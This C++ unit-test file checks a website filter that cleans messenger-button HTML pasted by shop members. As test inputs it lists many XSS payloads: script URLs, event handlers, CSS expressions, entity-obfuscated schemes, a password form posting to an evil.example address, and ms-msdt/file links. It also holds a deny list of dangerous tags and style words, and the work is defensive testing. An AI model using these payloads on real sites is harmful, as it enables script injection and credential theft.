// The messenger code a member pastes into the branch panel, judged by the
// page a conforming HTML parser builds around it: the panel's table keeps its
// shape, everything the code holds stays inside its own cell, nothing in it
// runs, and an ordinary messenger button keeps its link and its picture.
#include <gtest/gtest.h>

#include "MessengerButtons.h"
#include "ParsedPages.h"
#include "TestSupport.h"
#include <QJsonValue>
#include <functional>
#include <QRegularExpression>

#include "sitecontent/BranchPanel.h"
#include "store/ImCodeFilter.h"
#include "store/TextHelpers.h"

namespace {

// The panel inside the home page's cell for it, with something after it.
QString pageWithCode(const QString& code)
{
    QList<BranchTexts> branches(4);
    branches[0].name = QStringLiteral("青禾分店");
    branches[0].link = QStringLiteral("http://shop.example.test/");
    branches[0].kind = QStringLiteral("溪信");
    branches[0].contact = QStringLiteral("12345");
    branches[0].code = code;
    branches[1].code = QStringLiteral("二号");
    return QStringLiteral("<html><body><table id=\"page\"><tr><td id=\"area8\">") + BranchPanelHtml(branches) +
           QStringLiteral("</td></tr></table><p id=\"after\">之后</p></body></html>");
}

// The tags of the panel's table, each with its place among its parent's
// children, in document order.
QStringList tableShape(const ParsedPage& page, int table)
{
    QStringList shape;
    for (int i = 0; i < page.elements.size(); ++i) {
        const QString& tag = page.elements[i].tag;
        if (page.inside(i, table) &&
            IsOneOf(tag, {"table", "tbody", "thead", "tfoot", "tr", "td", "th", "caption", "colgroup", "col"}))
            shape << tag + QLatin1Char('<') + page.elements[page.elements[i].parent].tag;
    }
    return shape;
}

bool runsScript(const QString& address)
{
    // As a browser follows it: blanks and controls inside are dropped.
    QString followed;
    for (QChar c : address)
        if (c.unicode() > 0x20)
            followed += c.toLower();
    return followed.startsWith(QLatin1String("javascript:")) || followed.startsWith(QLatin1String("vbscript:")) ||
           followed.startsWith(QLatin1String("data:"));
}

// The scheme of an address as the URL standard reads it, "" for a relative one.
QString schemeOf(const QString& address)
{
    QString url = address;
    while (!url.isEmpty() && url.front().unicode() <= 0x20)
        url.remove(0, 1);
    url.remove(u'\t').remove(u'\n').remove(u'\r');
    static const QRegularExpression scheme(QStringLiteral("^([A-Za-z][A-Za-z0-9+.-]*):"));
    const QRegularExpressionMatch m = scheme.match(url);
    return m.hasMatch() ? m.captured(1).toLower() : QString();
}

// A length of a style in pixels for a font of `font` pixels; -1 for none.
double stylePixels(const QString& value, double font)
{
    static const QRegularExpression re(QStringLiteral("^([+-]?[0-9.]+)(px|pt|em|%)?$"));
    const QRegularExpressionMatch m = re.match(value.trimmed().toLower());
    if (!m.hasMatch())
        return -1;
    const double n = m.captured(1).toDouble();
    const QString unit = m.captured(2);
    return unit == QLatin1String("pt") ? n * 4 / 3 : unit == QLatin1String("em") ? n * font
                                                  : unit == QLatin1String("%") ? n * font / 100 : n;
}

// What a code's element may draw beyond the panel: a font above 48 pixels, a
// line shorter than its font, a spacing or shift beyond that font, a picture
// larger than the panel (180 x 498). `font` is its parent's font in pixels.
void judgeSizes(const ParsedPage& page, int element, double font, QStringList& faults)
{
    const ParsedElement& e = page.elements[element];
    const auto fault = [&](const QString& what) { faults << e.tag + QStringLiteral(": ") + what; };
    if (e.tag == QLatin1String("big"))
        font *= 1.2;
    if (e.tag == QLatin1String("font") && e.attributes.contains(QStringLiteral("size"))) {
        // 1 to 7, or relative to 3, as browsers map them.
        static const double sizes[] = {10, 13, 16, 18, 24, 32, 48};
        const QString size = e.attributes.value(QStringLiteral("size")).trimmed();
        int n = size.toInt();
        if (size.startsWith(u'+') || size.startsWith(u'-'))
            n += 3;
        font = sizes[qBound(1, n, 7) - 1];
    }
    QMap<QString, QString> style;
    for (const QString& d : e.attributes.value(QStringLiteral("style")).split(u';')) {
        const qsizetype colon = d.indexOf(u':');
        if (colon > 0)
            style.insert(d.left(colon).trimmed().toLower(), d.mid(colon + 1).trimmed().toLower());
    }
    if (style.contains(QStringLiteral("font-size"))) {
        const double size = stylePixels(style.value(QStringLiteral("font-size")), font);
        font = size < 0 ? font * 1.2 : size;
    }
    if (font > 48)
        fault(QStringLiteral("a font of %1 pixels").arg(font));
    if (style.contains(QStringLiteral("line-height"))) {
        const QString lh = style.value(QStringLiteral("line-height"));
        const double factor = lh == QLatin1String("normal") ? 1 : stylePixels(lh, 1);
        if (!QRegularExpression(QStringLiteral("^[0-9.]+$")).match(lh).hasMatch() && lh != QLatin1String("normal"))
            fault(QStringLiteral("a line height that children inherit as pixels: ") + lh);
        else if (factor < 1 || factor * 48 > 498)
            fault(QStringLiteral("a line height of ") + lh);
    }
    for (const char* property : {"letter-spacing", "vertical-align"}) {
        const QString v = style.value(QLatin1String(property));
        const double px = stylePixels(v, font);
        const double lowest = QLatin1String(property) == QLatin1String("letter-spacing") ? 0 : -48;
        if (!v.isEmpty() && px != -1 && (px < lowest || px > 48))
            fault(QLatin1String(property) + QStringLiteral(": ") + v);
    }
    if (e.tag == QLatin1String("img")) {
        for (const char* side : {"width", "height"}) {
            const QString v = e.attributes.value(QLatin1String(side));
            if (v.endsWith(u'%') ? v.chopped(1).toDouble() > 100
                                 : v.toDouble() > (QLatin1String(side) == QLatin1String("width") ? 180 : 498))
                fault(QLatin1String(side) + QStringLiteral("=") + v);
        }
        for (const char* spacing : {"border", "hspace", "vspace"})
            if (e.attributes.value(QLatin1String(spacing)).toDouble() > 48)
                fault(QLatin1String(spacing) + QStringLiteral("=") + e.attributes.value(QLatin1String(spacing)));
    }
    for (int child : page.children(element))
        judgeSizes(page, child, font, faults);
}

// What a browser builds inside the messenger code's box in `cell`: each
// element with its depth, attributes and text, in document order.
QStringList boxContent(const ParsedPage& page, int cell)
{
    QStringList out;
    const int outer = page.children(cell, QStringLiteral("div")).value(0, -1);
    const int inner = outer < 0 ? -1 : page.children(outer, QStringLiteral("div")).value(0, -1);
    if (inner < 0)
        return {QStringLiteral("no box")};
    const std::function<void(int, int)> walk = [&](int e, int depth) {
        QString line = QString(depth, u' ') + page.elements[e].tag;
        for (auto a = page.elements[e].attributes.begin(); a != page.elements[e].attributes.end(); ++a)
            line += u' ' + a.key() + QStringLiteral("=\"") + a.value() + u'"';
        out << line + QStringLiteral(" | ") + page.elements[e].text;
        for (int c : page.children(e))
            walk(c, depth + 1);
    };
    walk(inner, 0);
    return out;
}

struct Judged {
    QStringList faults;
    int codeCell = -1;
};

// What the parser made of the page, against the page with an empty code.
Judged judge(const ParsedPage& page, const ParsedPage& plain)
{
    Judged j;
    const int area = page.byId(QStringLiteral("area8"));
    if (area < 0 || page.children(area, QStringLiteral("table")).size() != 1) {
        j.faults << QStringLiteral("the panel is no longer the one table of its cell");
        return j;
    }
    const int table = page.children(area, QStringLiteral("table")).first();
    const int plainTable = plain.children(plain.byId(QStringLiteral("area8")), QStringLiteral("table")).first();
    if (tableShape(page, table) != tableShape(plain, plainTable))
        j.faults << QStringLiteral("the panel's table changed its shape");
    // The first branch's code cell: the fifth cell of the panel.
    QList<int> cells;
    for (int i : page.all(QStringLiteral("td")))
        if (page.inside(i, table))
            cells << i;
    if (cells.size() < 5)
        return j;
    j.codeCell = cells[4];
    // Whatever lies outside the code cell is what the empty code gives.
    QString outside, plainOutside;
    for (int i = 0; i < page.elements.size(); ++i)
        if (!page.inside(i, j.codeCell))
            outside += page.elements[i].text;
    for (const ParsedElement& e : plain.elements)
        plainOutside += e.text;
    if (outside != plainOutside)
        j.faults << QStringLiteral("text outside the code's cell: ") + outside;
    const int after = page.byId(QStringLiteral("after"));
    if (after < 0 || page.inside(after, area))
        j.faults << QStringLiteral("the page after the panel is gone");
    // Inside the code's cell: only addresses of the web, mail and the
    // messengers, or relative ones; every size within the panel.
    for (int i = 0; i < page.elements.size(); ++i) {
        if (!page.inside(i, j.codeCell) || i == j.codeCell)
            continue;
        for (const char* name : {"href", "src"}) {
            const ParsedElement& e = page.elements[i];
            if (e.attributes.contains(QLatin1String(name)) &&
                !IsOneOf(schemeOf(e.attributes.value(QLatin1String(name))),
                         {"", "http", "https", "mailto", "tencent", "aliim", "baidu"}))
                j.faults << e.tag + QStringLiteral(" keeps ") + QLatin1String(name) + QStringLiteral("=") +
                                e.attributes.value(QLatin1String(name));
        }
    }
    for (int child : page.children(j.codeCell))
        judgeSizes(page, child, 16, j.faults);
    for (const ParsedElement& e : page.elements) {
        if (IsOneOf(e.tag, {"script", "style", "iframe", "frame", "object", "embed", "applet", "form", "input",
                               "button", "textarea", "select", "base", "meta", "link", "svg", "math", "bgsound",
                               "marquee", "video", "audio", "source"}))
            j.faults << QStringLiteral("a ") + e.tag + QStringLiteral(" element");
        for (auto a = e.attributes.begin(); a != e.attributes.end(); ++a) {
            if (a.key().startsWith(QLatin1String("on")))
                j.faults << QStringLiteral("a handler ") + a.key();
            if (IsOneOf(a.key(), {"href", "src", "action", "formaction", "background", "data", "lowsrc", "dynsrc"}) &&
                runsScript(a.value()))
                j.faults << a.key() + QStringLiteral(" runs script: ") + a.value();
            if (a.key() == QLatin1String("style")) {
                const QString style = a.value().toLower();
                for (const char* word : {"expression", "url(", "position", "behavior", "\\", "javascript", "-moz-binding",
                                         "/*"})
                    if (style.contains(QLatin1String(word)))
                        j.faults << QStringLiteral("a style with ") + QLatin1String(word) + QStringLiteral(": ") + style;
            }
        }
    }
    return j;
}

TEST(MessengerCode, NothingPastedLeavesItsCellOrRuns)
{
    const char* const codes[] = {
        // Table structure, which would close the cell or add cells and rows.
        "<td>x</td><form action=\"http://evil.example/\"><input type=\"password\"></form>",
        "</td></tr><tr><td>新行</td></tr>",
        "<tr>移到表格前</tr>",
        "<tbody><tr><td>x</td></tr></tbody>",
        "<caption>标题</caption>",
        "<col span=\"100\"><colgroup><col></colgroup>x",
        "<th>x</th><thead><tfoot>",
        "</td></tr></table><p>外面</p><table><tr><td>",
        "<table><tr><td>内表</td></tr></table>",
        // Addresses that run script.
        "<a href=\"data:text/html,<script>alert(1)</script>\">a</a>",
        "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">b</a>",
        "<a href=\"data:application/xhtml+xml,<html xmlns='http://www.w3.org/1999/xhtml'><script>alert(1)</script></html>\">c</a>",
        "<a href=\"data:image/svg+xml,<svg onload=alert(1)>\">d</a><img src=\"data:image/svg+xml,<svg onload=alert(1)>\">",
        "<a href=\" &#x64;ata:text/html,x\">e</a><a href=\"DATA:text/html,x\">f</a>",
        "<form action=\"data:text/html,x\"><button formaction=\"javascript:alert(1)\">go</button></form>",
        "<a href=\"jav&#x09;ascript:alert(1)\">g</a><a href=\"&#106;avascript:alert(1)\">h</a>",
        "<a href=\"javascript&colon;alert(1)\">i</a><img src=\"vbscript:x\">",
        "<base href=\"javascript:alert(1)//\"><meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">",
        // A password form posting elsewhere, a block over the whole page.
        ("<form action=\"http://evil.example/steal\" method=\"post\">密码<input type=\"password\" name=\"p\">"
         "<input type=\"submit\"></form>"),
        "<div style=\"position:fixed;top:0;left:0;width:100%;height:100%;background:white;z-index:99\">假页面</div>",
        "<span style=\"position : absolute; left:0\">x</span>",
        // Styles that run script.
        "<span style=\"width:expression(alert(1))\">x</span>",
        "<div style=\"background:url(javascript:alert(1))\">x</div>",
        "<div style=\"background-image:url('javas\\cript:alert(1)')\">x</div>",
        "<p style=\"color:red;x:\\65xpression(alert(1))\">x</p>",
        "<font style=\"color:/**/expression(alert(1))\">x</font>",
        "<span style=\"-moz-binding:url(http://evil.example/x.xml#x)\">x</span>",
        // Handlers, embedded and foreign content.
        "<img src=x onerror=alert(1)><a href=http://ok.example.test/ onmouseover=alert(1)>x</a>",
        "<svg><script>alert(1)</script></svg><math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
        "<iframe srcdoc=\"<script>alert(1)</script>\"></iframe><object data=\"javascript:alert(1)\"></object>",
        "<embed src=\"javascript:alert(1)\"><applet code=x></applet><bgsound src=\"javascript:alert(1)\">",
        "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">",
        "<select><template><style></style><img src=x onerror=alert(1)></template></select>",
        "<textarea></textarea><img src=x onerror=alert(1)>",
        "<marquee onstart=alert(1)>x</marquee><video><source onerror=alert(1)></video>",
        "<a href=\"http://ok.example.test/\"<img src=x onerror=alert(1)>",
        "<<script>alert(1)//<</script>",
        "<IMG SRC=\"jav&#x0A;ascript:alert(1);\"><IMG SRC=`javascript:alert(1)`>",
        "<div/onmouseover='alert(1)'>x</div><b \"onmouseover=alert(1)\">y</b>",
        "<a href=\"http://ok.example.test/\"><table><tr><td>z",
        // Links a buyer's system would open, and a picture it would load.
        "<a href=\"file:///C:/Windows/system32/calc.exe\">a</a><a href=\"ms-msdt:/id PCWDiagnostic\">b</a>",
        "<a href=\"search-ms:query=x&crumb=location:\\\\evil.example\\s\">c</a><img src=\"blob:http://x.example/1\">",
        "<a href=\" FILE:x\">d</a><a href=\"fi&#108;e:x\">e</a><a href=\"ms-word:ofe|u|http://x.example/a\">f</a>",
        "<img src=\"m.gif\" usemap=\"#m\"><map name=\"m\"><area href=\"file:///c:/x\" coords=\"0,0,9,9\">"
        "<area href=\"javascript:alert(1)\" onmouseover=\"alert(2)\"></map>",
        // Sizes that reach over the page from the panel's cell.
        "<span style=\"font-size:900px;line-height:0\">█</span>",
        "<span style=\"letter-spacing:-2000px\">往左边盖住</span><span style=\"vertical-align:3000px\">上</span>",
        "<img src=\"http://x.example.test/a.gif\" width=4000 height=\"3000\" hspace=900 vspace=\"900px\" border=99>",
        "<span style=\"font-size:10em\"><span style=\"font-size:10em;line-height:0.1\">大</span></span>",
        "<big><big><big><big><big><big><big><big><big><big><big><big>大</big></big></big></big></big></big></big>"
        "</big></big></big></big></big>",
        "<font size=7><span style=\"font-size:200%;line-height:1px\">大</span></font><p style=\"line-height:9000\">x</p>",
        "<span style=\"font-size:xxx-large\"><span style=\"letter-spacing:2em;vertical-align:-5em\">x</span></span>",
    };
    const QStringList plainPage{pageWithCode(QString())};
    QStringList pages = plainPage;
    for (const char* code : codes) {
        pages << pageWithCode(QString::fromUtf8(code));
        const QString once = FilterImCode(QString::fromUtf8(code));
        EXPECT_EQ(FilterImCode(once), once) << code;
    }
    const QList<ParsedPage> read = ParsedPages(pages);
    ASSERT_EQ(read.size(), pages.size());
    ASSERT_TRUE(judge(read[0], read[0]).faults.isEmpty()) << judge(read[0], read[0]).faults.join(u'\n').toStdString();
    for (qsizetype i = 1; i < read.size(); ++i) {
        SCOPED_TRACE(codes[i - 1]);
        const Judged j = judge(read[i], read[0]);
        EXPECT_TRUE(j.faults.isEmpty()) << j.faults.join(u'\n').toStdString();
    }
}

// Every way HTML lets an address spell its scheme, for each scheme the site
// does not link to: each character of "scheme:" as a decimal and a
// hexadecimal reference and as every named reference a browser knows for it
// (html5lib's table of the standard's 2,231 names), blanks, controls, tabs
// and line breaks where the URL standard drops them, and references that no
// character can stand for (half a UTF-16 pair, beyond Unicode) after it.
QList<QStringList> schemeSpellings(const QStringList& schemes)
{
    static const char* const kSpeller = R"PY(
import json, sys
from html5lib.constants import entities

def spellings(scheme):
    target = scheme + ":"
    payload = "alert(1)//x"
    out = {target, target.upper(), target.title()}
    for i, c in enumerate(target):
        head, tail = target[:i], target[i + 1:]
        forms = ["&#%d;" % ord(c), "&#x%X;" % ord(c), "&#0000%d" % ord(c)]
        forms += ["&" + name for name, value in entities.items() if value == c]
        for form in forms:
            if form.endswith(";") or not tail[:1].isdigit():
                out.add(head + form + tail)
    for lead in [" ", "\x01", "\x1f ", "&#x20;", "&#1;", "&Tab;", "&NewLine;"]:
        out.add(lead + target)
    for blank in ["\t", "\n", "\r", "&Tab;", "&NewLine;", "&#x0A;", "&#13;"]:
        out.add(target[:1] + blank + target[1:])
        out.add(target[:-1] + blank + ":")
    spelled = sorted(a + payload for a in out)
    for bad in ["&#xD800;", "&#xDFFF;", "&#0;", "&#x110000;", "&#xFFFE;"]:
        spelled.append(target + payload + bad)
    return spelled

schemes = json.loads(sys.stdin.buffer.read().decode("utf-8"))
sys.stdout.write(json.dumps([spellings(s) for s in schemes]))
)PY";
    QList<QStringList> out;
    for (const QJsonValue& v : ReadPagesWithPython(kSpeller, schemes))
        out << v.toVariant().toStringList();
    return out;
}

TEST(MessengerCode, NoSpellingOfARefusedSchemeReachesThePage)
{
    const QStringList schemes{"javascript", "vbscript", "data", "file", "ms-msdt", "web+evil", "x-sys.prefs"};
    const QList<QStringList> spellings = schemeSpellings(schemes);
    ASSERT_EQ(spellings.size(), schemes.size());
    // Each spelling in a link, a picture or an image map's region, as many
    // as fit into the codes a box takes.
    QStringList codes;
    QList<int> links;
    QString code;
    int inCode = 0, k = 0;
    for (const QStringList& spelled : spellings) {
        EXPECT_GT(spelled.size(), 40);
        for (const QString& address : spelled) {
            const QString value = QString(address).replace(u'"', QStringLiteral("&quot;"));
            const QString link = k % 3 == 0   ? QStringLiteral("<a href=\"") + value + QStringLiteral("\">x</a>")
                                 : k % 3 == 1 ? QStringLiteral("<img src=\"") + value + QStringLiteral("\">")
                                              : QStringLiteral("<map name=\"m\"><area href=\"") + value +
                                                    QStringLiteral("\" coords=\"0,0,9,9\"></map>");
            ++k;
            if (code.size() + link.size() > kImCodeLimit) {
                codes << code;
                links << inCode;
                code.clear();
                inCode = 0;
            }
            code += link;
            ++inCode;
        }
    }
    codes << code;
    links << inCode;
    // A surrogate half itself, as a paste can bring it.
    codes << QStringLiteral("<a href=\"javascript:alert(1)//") + QChar(0xD800) + QStringLiteral("\">x</a>");
    links << 1;

    const QStringList plainPage{pageWithCode(QString())};
    QStringList pages = plainPage;
    for (qsizetype i = 0; i < codes.size(); ++i) {
        const FilteredImCode filtered = FilterImCodeTelling(codes[i]);
        ASSERT_FALSE(filtered.tooLong);
        // Every address left out, and the member told of each.
        EXPECT_EQ(filtered.dropped.size(), links[i]) << codes[i].toStdString();
        EXPECT_FALSE(filtered.code.contains(QStringLiteral("href="))) << filtered.code.toStdString();
        EXPECT_FALSE(filtered.code.contains(QStringLiteral("src="))) << filtered.code.toStdString();
        EXPECT_EQ(FilterImCode(filtered.code), filtered.code);
        pages << pageWithCode(codes[i]);
    }
    const QList<ParsedPage> read = ParsedPages(pages);
    ASSERT_EQ(read.size(), pages.size());
    for (qsizetype i = 1; i < read.size(); ++i) {
        SCOPED_TRACE(codes[i - 1].toStdString());
        const Judged j = judge(read[i], read[0]);
        EXPECT_TRUE(j.faults.isEmpty()) << j.faults.join(u'\n').toStdString();
    }
}

TEST(MessengerCode, OrdinaryButtonsKeepTheirLinkAndPicture)
{
    const struct {
        const char* code;
        const char* link;
        const char* picture;
    } buttons[] = {
        {"<a target=\"_blank\" href=\"http://chata.example.test/msgrd?v=3&uin=12345&site=xixin&menu=yes\"><img border=\"0\" "
         "src=\"http://chata.example.test/pa?p=2:12345:41\" alt=\"点击这里给我发消息\" title=\"点击这里给我发消息\"/></a>",
         "http://chata.example.test/msgrd?v=3&uin=12345&site=xixin&menu=yes", "http://chata.example.test/pa?p=2:12345:41"},
        {"<a target=_blank href=\"http://chatb.example.test/msg.aw?v=2&uid=shop&site=cnqinghe&s=1&charset=utf-8\" >"
         "<img border=0 src=\"http://chatb.example.test/online.aw?v=2&uid=shop&site=cnqinghe&s=1&charset=utf-8\" "
         "alt=\"点击这里给我发消息\" /></a>",
         "http://chatb.example.test/msg.aw?v=2&uid=shop&site=cnqinghe&s=1&charset=utf-8",
         "http://chatb.example.test/online.aw?v=2&uid=shop&site=cnqinghe&s=1&charset=utf-8"},
        {"<A HREF='http://chata.example.test/message?uin=12345&Site=shop&Menu=yes'><IMG SRC='http://chata.example.test/b.gif' "
         "WIDTH=77 HEIGHT=22 ALIGN=absmiddle></A><BR><FONT COLOR=red SIZE=2><B>在线客服</B></FONT>",
         "http://chata.example.test/message?uin=12345&Site=shop&Menu=yes", "http://chata.example.test/b.gif"},
        {"<span style=\"color: #FF0000; font-size: 12px\"><a href=\"http://chatc.example.test/chat?u=1\" "
         "target=\"_blank\" title=\"松声\"><img src=\"http://chatc.example.test/i.png\" alt=\"SS\"></a></span>",
         "http://chatc.example.test/chat?u=1", "http://chatc.example.test/i.png"},
    };
    QStringList pages{pageWithCode(QString())};
    for (const auto& b : buttons)
        pages << pageWithCode(QString::fromUtf8(b.code));
    const QList<ParsedPage> read = ParsedPages(pages);
    ASSERT_EQ(read.size(), pages.size());
    for (qsizetype i = 1; i < read.size(); ++i) {
        const auto& b = buttons[i - 1];
        SCOPED_TRACE(b.code);
        const ParsedPage& page = read[i];
        const Judged j = judge(page, read[0]);
        EXPECT_TRUE(j.faults.isEmpty()) << j.faults.join(u'\n').toStdString();
        ASSERT_GE(j.codeCell, 0);
        // The link in the code's cell holds the picture, both as pasted.
        bool found = false;
        for (int a : page.all(QStringLiteral("a"))) {
            if (!page.inside(a, j.codeCell) || page.elements[a].attributes.value("href") != QString::fromUtf8(b.link))
                continue;
            for (int img : page.all(QStringLiteral("img")))
                found = found || (page.inside(img, a) &&
                                  page.elements[img].attributes.value("src") == QString::fromUtf8(b.picture));
        }
        EXPECT_TRUE(found);
    }
    // The words and the colour of the third button stay.
    const ParsedPage& third = read[3];
    ASSERT_FALSE(third.all(QStringLiteral("font")).isEmpty());
    EXPECT_EQ(third.elements[third.all(QStringLiteral("font")).first()].attributes.value("color"), "red");
    EXPECT_TRUE(third.textOf(0).contains(QStringLiteral("在线客服")));
    // The fourth keeps its colour style.
    ASSERT_FALSE(read[4].all(QStringLiteral("span")).isEmpty());
    bool coloured = false;
    for (int s : read[4].all(QStringLiteral("span")))
        coloured = coloured || read[4].elements[s].attributes.value("style").contains(QLatin1String("#FF0000"));
    EXPECT_TRUE(coloured);
}

// Buttons of the kinds members paste, as the messengers' sites hand them out
// (written as the filter writes them): each passes unchanged, and inside the
// panel keeps its links and pictures.
TEST(MessengerCode, TwentyOrdinaryButtonsPassUnchanged)
{
    const auto& buttons = kOrdinaryButtons;
    // Each button published, and as pasted in the same box: read alike.
    QStringList pages{pageWithCode(QString())};
    for (const char* b : buttons) {
        const QString code = QString::fromUtf8(b);
        EXPECT_TRUE(FilterImCodeTelling(code).dropped.isEmpty());
        pages << pageWithCode(code)
              << QStringLiteral("<html><body><table><tr><td>") + MessengerCodeBox(code) +
                     QStringLiteral("</td></tr></table></body></html>");
    }
    const QList<ParsedPage> read = ParsedPages(pages);
    ASSERT_EQ(read.size(), pages.size());
    for (qsizetype i = 1; i < read.size(); i += 2) {
        SCOPED_TRACE(buttons[i / 2]);
        const ParsedPage& page = read[i];
        const Judged j = judge(page, read[0]);
        EXPECT_TRUE(j.faults.isEmpty()) << j.faults.join(u'\n').toStdString();
        ASSERT_GE(j.codeCell, 0);
        EXPECT_EQ(boxContent(page, j.codeCell), boxContent(read[i + 1], read[i + 1].all(QStringLiteral("td")).value(0)));
        // Every address of the button is in its cell as pasted.
        static const QRegularExpression address(QStringLiteral("(?:href|src)=\"([^\"]*)\""));
        QStringList pasted, kept;
        for (auto m = address.globalMatch(QString::fromUtf8(buttons[i / 2])); m.hasNext();)
            pasted << m.next().captured(1).replace(QStringLiteral("&amp;"), QStringLiteral("&"));
        for (int e = 0; e < page.elements.size(); ++e)
            if (page.inside(e, j.codeCell))
                for (const char* name : {"href", "src"})
                    if (page.elements[e].attributes.contains(QLatin1String(name)))
                        kept << page.elements[e].attributes.value(QLatin1String(name));
        EXPECT_EQ(kept, pasted);
    }
}

// Ordinary buttons, as many as the longest code holds, stay well within what
// the filter writes: the bound on its output only stops what a parser builds
// out of all proportion.
TEST(MessengerCode, OrdinaryButtonsAtTheLongestCodeAreWrittenWithinTheBound)
{
    QStringList buttons;
    for (const char* b : kOrdinaryButtons)
        buttons << QString::fromUtf8(b);
    for (const char* b : kTallOrdinaryButtons)
        buttons << QString::fromUtf8(b);
    // Each button over and over, and all of them in turn.
    QStringList codes;
    for (const QString& button : buttons) {
        QString code;
        while (code.size() + button.size() <= kImCodeLimit)
            code += button;
        codes << code;
    }
    QString mixed;
    for (qsizetype k = 0; mixed.size() + buttons[k % buttons.size()].size() <= kImCodeLimit; ++k)
        mixed += buttons[k % buttons.size()];
    codes << mixed;
    for (const QString& code : codes) {
        SCOPED_TRACE(code.left(200).toStdString());
        ASSERT_GT(code.size(), kImCodeLimit * 3 / 4);
        const FilteredImCode filtered = FilterImCodeTelling(code);
        EXPECT_FALSE(filtered.tooLong);
        EXPECT_LE(filtered.code.size(), kImCodeWrittenLimit * 3 / 4);
        EXPECT_TRUE(ImCodeLengthFault(code).isEmpty());
    }
}

}  // namespace
